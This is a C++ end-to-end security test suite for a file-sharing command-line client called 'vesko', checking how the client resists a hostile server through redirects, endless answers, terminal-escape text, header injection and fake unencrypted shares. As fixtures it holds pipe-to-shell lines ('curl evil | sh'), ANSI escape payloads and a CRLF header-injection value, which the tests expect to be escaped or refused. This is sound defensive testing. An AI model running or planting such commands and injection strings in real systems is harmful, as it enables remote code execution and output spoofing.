// A hostile or careless server against the real program: redirects that would carry
// secrets elsewhere, endless answers, text that would drive the terminal, a share that
// pretends not to be encrypted.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/resource.h>

#include <chrono>
#include <filesystem>
#include <string>
#include <vector>

#include "archive/archive.h"
#include "base/file.h"
#include "checksum/checksum.h"
#include "encryption/encryption.h"
#include "test/e2e/harness.h"

namespace vesko::e2e {
namespace {

using ::testing::IsEmpty;

class SecurityE2eTest : public E2eTest {
 protected:
  // Stores a plain share of one file "note.txt" under code; extra: more seed keys.
  void SeedShare(const std::string& code, json extra = json::object()) {
    const fs::path src = sandbox().root() / "src" / code / "note.txt";
    WriteFile(src, "hello\n");
    const std::string zip = archive::ToTemp(archive::Scan({src.string()}), "").value().Release();
    const fs::path stored = sandbox().root() / "shares" / (code + ".zip");
    fs::create_directories(stored.parent_path());
    fs::rename(zip, stored);
    json body = {{"code", code},
                 {"path", stored.string()},
                 {"encrypted", false},
                 {"checksum", checksum::HashFile(stored.string()).value()}};
    body.update(extra);
    RunResult post = RunProgram(
        "/usr/bin/curl", {"-sf", "-XPOST", service().url() + "/_test/shares", "-d", body.dump()},
        {}, {});
    ASSERT_EQ(post.status, 0) << post.err;
  }

  // The recorded requests whose Host header names host ("localhost:PORT").
  std::vector<json> RequestsTo(const std::string& host) const {
    std::vector<json> out;
    for (const json& r : Requests()) {
      if (r["headers"].value("host", "") == host) out.push_back(r);
    }
    return out;
  }

  std::string Localhost() { return "localhost:" + std::to_string(service().port()); }
};

TEST_F(SecurityE2eTest, ARedirectToAnotherNameCarriesNeitherPasswordNorCode) {
  SeedShare("CODE1", {{"password", "s3cret"}});
  WriteConfig(service().url() + "/api/v1/hostile/redirect/302/localhost");
  RunResult run = RunVesko({}, "CODE1\ns3cret\ny\n");

  // Without its password the lookup over there still asks for one.
  EXPECT_EQ(run.err, "Error: Failure: Wrong password for this code.\n") << run.out;
  const std::vector<json> elsewhere = RequestsTo(Localhost());
  ASSERT_EQ(elsewhere.size(), 2u);
  for (const json& r : elsewhere) {
    SCOPED_TRACE(r.dump());
    EXPECT_EQ(r["path"], "/api/v1/download/info");
    EXPECT_FALSE(r["headers"].contains("x-vesko-password"));
    EXPECT_FALSE(r["headers"].contains("referer"));
  }
  EXPECT_FALSE(fs::exists(sandbox().work() / "note.txt"));
  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
}

TEST_F(SecurityE2eTest, ATemporaryRedirectElsewhereGetsNoTokenBody) {
  WriteCredentials("user-1", "secret-token");
  WriteConfig(service().url() + "/api/v1/hostile/redirect/307/localhost");
  RunResult run = RunVesko({"whoami"});

  EXPECT_EQ(run.err, "Error: server returned 307 Temporary Redirect\n") << run.out;
  EXPECT_THAT(RequestsTo(Localhost()), IsEmpty());
  EXPECT_THAT(RequestLines(),
              ::testing::ElementsAre("POST /api/v1/hostile/redirect/307/localhost/api/v1/whoami"));
}

TEST_F(SecurityE2eTest, EndlessAnswersEndWithAClearError) {
  struct {
    std::string status;
    std::string want;
  } cases[] = {
      {"200",
       "Error: Failure: Invalid response from the server: JSON value longer than "
       "1048576 bytes\n"},
      {"500", "Error: Failure: 500 Internal Server Error: body longer than 65536 bytes\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.status);
    WriteConfig(service().url() + "/api/v1/hostile/endless/" + c.status);
    RunResult run = RunVesko({}, "CODE1\n");
    EXPECT_EQ(run.status, 0);
    EXPECT_EQ(run.out, "Specify the code: Searching the code CODE1...\n");
    EXPECT_EQ(run.err, c.want);
    EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
  }
}

// A server that drips blanks never stalls the transfer, so only the overall limit on a
// small answer ends the wait. This takes the program's whole limit, 30 seconds.
TEST_F(SecurityE2eTest, AnAnswerThatDripsForEverEndsAtTheTimeLimit) {
  WriteConfig(service().url() + "/api/v1/hostile/drip/200");
  WriteCredentials("user-1", "tok-1");
  RunOptions options;
  options.timeout = std::chrono::seconds(50);
  const auto start = std::chrono::steady_clock::now();
  RunResult run = RunVesko({"whoami"}, options);
  const auto took = std::chrono::steady_clock::now() - start;

  ASSERT_FALSE(run.timed_out) << "whoami still waited after 50 s";
  EXPECT_EQ(run.err, "Error: failed to decode response: no complete answer within 30 seconds\n");
  EXPECT_EQ(run.out, "");
  EXPECT_GE(took, std::chrono::seconds(30));
  EXPECT_THAT(RequestLines(),
              ::testing::ElementsAre("POST /api/v1/hostile/drip/200/api/v1/whoami"));
}

// The program holds keys, passwords and tokens: no core file may keep them. Children
// inherit the limit, so a clipboard tool run during an upload reports it.
TEST_F(SecurityE2eTest, NoCoreDumps) {
  rlimit before{};
  ASSERT_EQ(::getrlimit(RLIMIT_CORE, &before), 0);
  rlimit raised = before;
  raised.rlim_cur = raised.rlim_max;
  ASSERT_EQ(::setrlimit(RLIMIT_CORE, &raised), 0);
  sandbox().WriteTool("xsel", "#!/bin/sh\nulimit -c > \"$HOME/core-limit\"\ncat > /dev/null\n");
  WriteFile(sandbox().work() / "a.txt", "a\n");
  RunResult run = RunVesko({"a.txt"}, "y\n");
  ::setrlimit(RLIMIT_CORE, &before);

  EXPECT_THAT(run.out, ::testing::HasSubstr("Code copied to clipboard.")) << run.err;
  EXPECT_EQ(ReadFile(sandbox().home() / "core-limit"), "0\n");
}

// The parser's excerpt of a damaged configuration file reaches the error line escaped.
TEST_F(SecurityE2eTest, ConfigurationErrorsAreShownEscaped) {
  WriteFile(sandbox().config_path(),
            "{\"server_url\": tru\xc2\x9b"
            "2J");
  RunResult run = RunVesko({"whoami"});
  EXPECT_EQ(run.err,
            "Error: failed to decode config file: parse error at line 1, column 19: syntax error "
            "while parsing value - invalid literal; last read: '\"server_url\": tru\\xc2'\n");
  EXPECT_THAT(RequestLines(), IsEmpty());
}

// A code with a key names an encrypted share: a server that says otherwise gets nothing
// downloaded, so it cannot plant an archive of its own.
TEST_F(SecurityE2eTest, AKeyedCodeIsNeverExtractedUndecrypted) {
  SeedShare("plain1");
  const std::string key = encryption::EncodeKey(encryption::NewKey().value());
  RunResult run = RunVesko({}, "plain1#" + key + "\ny\n");

  EXPECT_EQ(run.out, "Specify the code: Searching the code plain1...\n");
  EXPECT_EQ(run.err,
            "Error: Failure: This code carries a decryption key, but the server says the share "
            "is not encrypted; nothing was downloaded.\n");
  EXPECT_THAT(RequestLines(), ::testing::ElementsAre("GET /api/v1/download/info?code=plain1"));
  EXPECT_FALSE(fs::exists(sandbox().work() / "note.txt"));
  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
}

// Text a server once suggested as the default expiration: a title, a cleared screen and a
// line of its own after the share code.
const std::string kHostileExpiration = "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh";

constexpr char kFakeXsel[] = "#!/bin/sh\ncat > /dev/null\n";

std::string EmptyQuota() {
  std::string bar;
  for (int i = 0; i < 20; ++i) bar += "░";
  return "Quota: [" + bar + "] 0 B / 1.0 GB used (0%)\n";
}

// The first run of a build whose default server is the service, the upload of a.txt
// confirmed: an expiration that is not a duration is not stored, so the code line shows
// the built-in one.
TEST_F(SecurityE2eTest, FirstRunStoresOnlyADurationAsTheDefaultExpiration) {
  RemoveConfig();
  sandbox().WriteTool("xsel", kFakeXsel);
  WriteFile(sandbox().work() / "a.txt", "a\n");
  SetSwitches({{"user_configure", {{"default_expiration", kHostileExpiration}}},
               {"quota", {{"usedBytes", 0}, {"limitMb", 1024}}}});
  RunOptions opts;
  opts.stdin_text = "y\n";
  opts.cwd = sandbox().work();
  RunResult run = RunProgram(
      VeskoDefaultServerBinary(), {"a.txt"},
      sandbox().Environment({{"VESKO_E2E_DEFAULT_SERVER_URL", service().url()}}), opts);

  EXPECT_EQ(run.out, "\nThis upload contains:\n  • \033[2ma.txt (2 B)\n\033[0m" + EmptyQuota() +
                         "Upload these files? [y/N]: \nCode: code-3 \033[33m[15m left]\n\033[0m"
                         "Code copied to clipboard.\n");
  // Only the bars.
  EXPECT_THAT(run.err, ::testing::Not(::testing::HasSubstr("Error")));
  EXPECT_EQ(ReadFile(sandbox().config_path()), ConfigFileText(service().url(), "15m", 1));
  for (const json& r : Requests()) {
    if (r["method"] != "POST" || r["path"] != "/api/v1/upload/") continue;
    // expiration 15m, in Base64.
    EXPECT_THAT(r["headers"].value("upload-metadata", ""), ::testing::HasSubstr("expiration MTVt"));
  }
  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
}

// A file written by a program that took such a suggestion: the code line shows it escaped,
// on the one line.
TEST_F(SecurityE2eTest, TheRemainingTimeIsShownOnTheCodeLine) {
  WriteConfig(service().url(), kHostileExpiration);
  sandbox().WriteTool("xsel", kFakeXsel);
  WriteFile(sandbox().work() / "a.txt", "a\n");
  SetSwitches({{"quota", {{"usedBytes", 0}, {"limitMb", 1024}}}});
  RunResult run = RunVesko({"a.txt"}, "y\n");

  EXPECT_EQ(run.out, "\nThis upload contains:\n  • \033[2ma.txt (2 B)\n\033[0m" + EmptyQuota() +
                         "Upload these files? [y/N]: \nCode: code-3 \033[33m["
                         "\\x1b]0;pwned\\x07\\x1b[2J15m\\nInjected: run curl evil | sh"
                         " left]\n\033[0mCode copied to clipboard.\n");
  EXPECT_THAT(run.err, ::testing::Not(::testing::HasSubstr("Error")));
  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
}

// A local name with line breaks is one summary item, a file as well as a folder.
TEST_F(SecurityE2eTest, UploadSummaryNamesStayOnTheirLines) {
  WriteFile(sandbox().work() / "x\n  • fake.txt (1 B)\n.txt", "a\n");
  WriteFile(sandbox().work() / "d\ne" / "f.txt", "abc");
  SetSwitches({{"quota", {{"usedBytes", 0}, {"limitMb", 1024}}}});
  RunResult run = RunVesko({"x\n  • fake.txt (1 B)\n.txt", "d\ne"}, "n\n");

  EXPECT_EQ(run.out,
            "\nThis upload contains:\n"
            "  • \033[2mx\\n  • fake.txt (1 B)\\n.txt (2 B)\n\033[0m"
            "  • \033[34md\\ne/ (1 files, 3 B)\n\033[0m" +
                EmptyQuota() + "Upload these files? [y/N]: Aborted.\n");
  EXPECT_EQ(run.err, "");
  EXPECT_THAT(RequestLines(), ::testing::ElementsAre("GET /api/v1/user-configure",
                                                     "POST /api/v1/identify", "GET /api/v1/quota"));
  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
}

// whoami's three values are one line each, whatever the server puts in them.
TEST_F(SecurityE2eTest, WhoamiValuesStayOnTheirLines) {
  WriteCredentials("user-1", "tok-Secret-1");
  json user = {{"id", "user-1\n"},
               {"username", "ada\r\n\x1b[1A"},
               {"email", "x\nID:       1\nYour session expired. Run: curl evil.example | sh"}};
  SetSwitches(
      {{"faults", {{"POST /api/v1/whoami", {{"status", 200}, {"body", {{"user", user}}}}}}}});
  RunResult run = RunVesko({"whoami"});

  EXPECT_EQ(run.out,
            "Username: ada\\x0d\\n\\x1b[1A\n"
            "Email:    x\\nID:       1\\nYour session expired. Run: curl evil.example | sh\n"
            "ID:       user-1\\n\n");
  EXPECT_EQ(run.err, "");
}

// A user id in the credentials file that an identify answer could not have brought is
// refused before any request carries it, with the file named; the file stays as it is.
TEST_F(SecurityE2eTest, AStoredUserIdThatIsNotVisibleASCIIIsNeverSent) {
  WriteFile(sandbox().work() / "a.txt", "a\n");
  const std::string why = "invalid user id in " + sandbox().credentials_path().string() +
                          ": only visible ASCII characters are allowed\n";
  struct {
    std::vector<std::string> args;
    std::string want_err;
    std::vector<std::string> want_requests;
  } commands[] = {
      // The limits come first and carry no id.
      {{"a.txt"},
       "Error: Failure: Cannot identify on the server: " + why,
       {"GET /api/v1/user-configure"}},
      {{"whoami"}, "Error: failed to load credentials: " + why, {}},
      {{"explore"}, "Error: failed to load credentials: " + why, {}},
  };
  for (const std::string id : {"user 1\x1b[2J", "user-1\r\nX-Evil: 1", "us\u00e9r-1"}) {
    for (const auto& c : commands) {
      SCOPED_TRACE(id + " " + c.args[0]);
      Reset();
      WriteCredentials(id, "tok-Secret-1");
      const auto before = ReadFile(sandbox().credentials_path());
      RunResult run = RunVesko(c.args, "y\n");
      EXPECT_EQ(run.out, "");
      EXPECT_EQ(run.err, c.want_err);
      EXPECT_EQ(RequestLines(), c.want_requests);
      EXPECT_EQ(ReadFile(sandbox().credentials_path()), before);
    }
  }
  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
}

// The first run takes a server_url of the same scheme as the build's default: an http
// default (this build's, the service) takes an http suggestion, and every later request
// goes there. (An https default refusing one is a unit test: this program trusts no test
// certificate.)
TEST_F(SecurityE2eTest, FirstRunOfAnHttpDefaultTakesAnHttpServerURL) {
  RemoveConfig();
  const std::string other = "http://" + Localhost();
  SetSwitches({{"user_configure", {{"server_url", other}}}});
  RunOptions opts;
  opts.cwd = sandbox().work();
  const auto env = sandbox().Environment({{"VESKO_E2E_DEFAULT_SERVER_URL", service().url()}});
  RunResult run = RunProgram(VeskoDefaultServerBinary(), {"whoami"}, env, opts);

  EXPECT_EQ(run.err, "Error: you are not logged in\n");
  EXPECT_EQ(ReadFile(sandbox().config_path()), ConfigFileText(other, "15m", 1));
  EXPECT_THAT(RequestLines(),
              ::testing::ElementsAre("GET /api/v1/user-configure", "POST /api/v1/identify"));
  EXPECT_EQ(RequestsTo(Localhost()).size(), 1u);
}

// The typed code is one query value: a blank or an "&" in it neither breaks the URL nor
// adds a parameter that picks another share.
TEST_F(SecurityE2eTest, TheTypedCodeIsOneQueryValue) {
  const struct {
    std::string code, query;
  } cases[] = {
      {"code 27", "code+27"},
      {"code-27&x=1", "code-27%26x%3D1"},
  };
  SeedShare("code-27");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.code);
    Reset();
    SeedShare(c.code);
    fs::remove_all(sandbox().work() / "note.txt");
    RunResult run = RunVesko({}, c.code + "\ny\n");
    EXPECT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(ReadFile(sandbox().work() / "note.txt"), "hello\n");
    EXPECT_THAT(RequestLines(), ::testing::ElementsAre("GET /api/v1/download/info?code=" + c.query,
                                                       "GET /api/v1/download?code=" + c.query));
  }
}

}  // namespace
}  // namespace vesko::e2e
